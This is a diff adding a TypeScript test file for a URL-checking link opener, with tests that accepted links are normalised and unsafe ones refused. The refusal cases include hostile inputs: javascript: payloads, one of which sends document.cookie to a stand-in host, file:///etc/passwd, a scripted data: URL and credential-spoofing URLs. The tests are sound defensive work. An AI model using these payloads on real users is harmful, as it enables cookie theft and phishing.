@@ -1,0 +1,122 @@
+import { describe, expect, it } from 'vitest';
+
+import type { Logger } from '../../platform/ports';
+import { checkLink, createLinkOpener, type LinkingPort } from './linkOpener';
+
+function recordingLogger() {
+  const lines: unknown[][] = [];
+  const logger: Logger = {
+    log: (...args) => lines.push(args),
+    error: (...args) => lines.push(args),
+  };
+  return { logger, text: () => lines.map((line) => line.map(String).join(' ')).join('\n') };
+}
+
+function fakeLinking(options: { canOpen?: boolean | Error; openError?: Error } = {}) {
+  const asked: string[] = [];
+  const opened: string[] = [];
+  const linking: LinkingPort = {
+    async canOpenURL(url) {
+      asked.push(url);
+      if (options.canOpen instanceof Error) throw options.canOpen;
+      return options.canOpen ?? true;
+    },
+    async openURL(url) {
+      if (options.openError) throw options.openError;
+      opened.push(url);
+    },
+  };
+  return { linking, asked, opened };
+}
+
+describe('checkLink', () => {
+  it.each([
+    ['https://example.com/app?id=1', 'https://example.com/app?id=1'],
+    ['http://example.com', 'http://example.com/'],
+    ['HTTPS://Example.COM/Path', 'https://example.com/Path'],
+    ['  https://example.com/x  ', 'https://example.com/x'],
+    ['https://example.com/a b', 'https://example.com/a%20b'],
+    ['http://127.0.0.1:8787/apps', 'http://127.0.0.1:8787/apps'],
+  ])('lets %j through as %j', (url, expected) => {
+    expect(checkLink(url)).toEqual({ ok: true, url: expected });
+  });
+
+  it.each([
+    ['javascript:alert(1)', 'scheme javascript:'],
+    [' JavaScript:alert(document.cookie)', 'scheme javascript:'],
+    ['\u0000javascript:alert(1)', 'scheme javascript:'],
+    ['file:///etc/passwd', 'scheme file:'],
+    ['data:text/html,<script>alert(1)</script>', 'scheme data:'],
+    ['intent://scan/#Intent;scheme=zxing;end', 'scheme intent:'],
+    ['mailto:someone@example.com', 'scheme mailto:'],
+    ['ftp://example.com/file', 'scheme ftp:'],
+    ['/relative/path', 'not an absolute URL'],
+    ['example.com', 'not an absolute URL'],
+    ['//example.com/x', 'not an absolute URL'],
+    ['https://', 'not an absolute URL'],
+    ['http://[::1', 'not an absolute URL'],
+    ['http:example.com', 'incomplete form http://example.com'],
+    ['https://bank.example@evil.example/', 'credentials in https://evil.example'],
+    ['https://user:pw@example.com/', 'credentials in https://example.com'],
+    ['', 'empty'],
+    ['   ', 'empty'],
+  ])('refuses %j (%s)', (url, reason) => {
+    expect(checkLink(url)).toEqual({ ok: false, reason });
+  });
+
+  it.each([[undefined], [null], [42], [{ href: 'https://example.com' }], [['https://x.example']]])(
+    'refuses the non-text %j',
+    (url) => {
+      expect(checkLink(url)).toEqual({ ok: false, reason: 'not a text' });
+    },
+  );
+});
+
+describe('createLinkOpener', () => {
+  it('asks the system, then opens the normalised link', async () => {
+    const { linking, asked, opened } = fakeLinking();
+    const links = createLinkOpener(linking, recordingLogger().logger);
+    await expect(links.open('HTTPS://Example.com/a')).resolves.toBe(true);
+    expect(asked).toEqual(['https://example.com/a']);
+    expect(opened).toEqual(['https://example.com/a']);
+  });
+
+  it('never asks the system about a refused link, and logs scheme and host only', async () => {
+    const { linking, asked, opened } = fakeLinking();
+    const log = recordingLogger();
+    const links = createLinkOpener(linking, log.logger);
+    await expect(
+      links.open('javascript:fetch("https://x.example/?u="+document.cookie)'),
+    ).resolves.toBe(false);
+    await expect(
+      links.open('https://me:secret@example.com/profile?email=a@b.example'),
+    ).resolves.toBe(false);
+    expect(asked).toEqual([]);
+    expect(opened).toEqual([]);
+    expect(log.text()).toContain('scheme javascript:');
+    expect(log.text()).toContain('https://example.com');
+    for (const personal of ['cookie', 'secret', 'profile', 'email', 'a@b']) {
+      expect(log.text()).not.toContain(personal);
+    }
+  });
+
+  it.each([
+    ['the system cannot open it', { canOpen: false }],
+    ['the question fails', { canOpen: new Error('no handler') }],
+  ])('does not open when %s', async (_case, options) => {
+    const { linking, opened } = fakeLinking(options);
+    const links = createLinkOpener(linking, recordingLogger().logger);
+    await expect(links.canOpen('https://example.com')).resolves.toBe(false);
+    await expect(links.open('https://example.com')).resolves.toBe(false);
+    expect(opened).toEqual([]);
+  });
+
+  it('logs a failed open and reports false without throwing', async () => {
+    const { linking } = fakeLinking({ openError: new Error('activity missing') });
+    const log = recordingLogger();
+    const links = createLinkOpener(linking, log.logger);
+    await expect(links.canOpen('https://example.com')).resolves.toBe(true);
+    await expect(links.open('https://example.com')).resolves.toBe(false);
+    expect(log.text()).toContain('activity missing');
+  });
+});
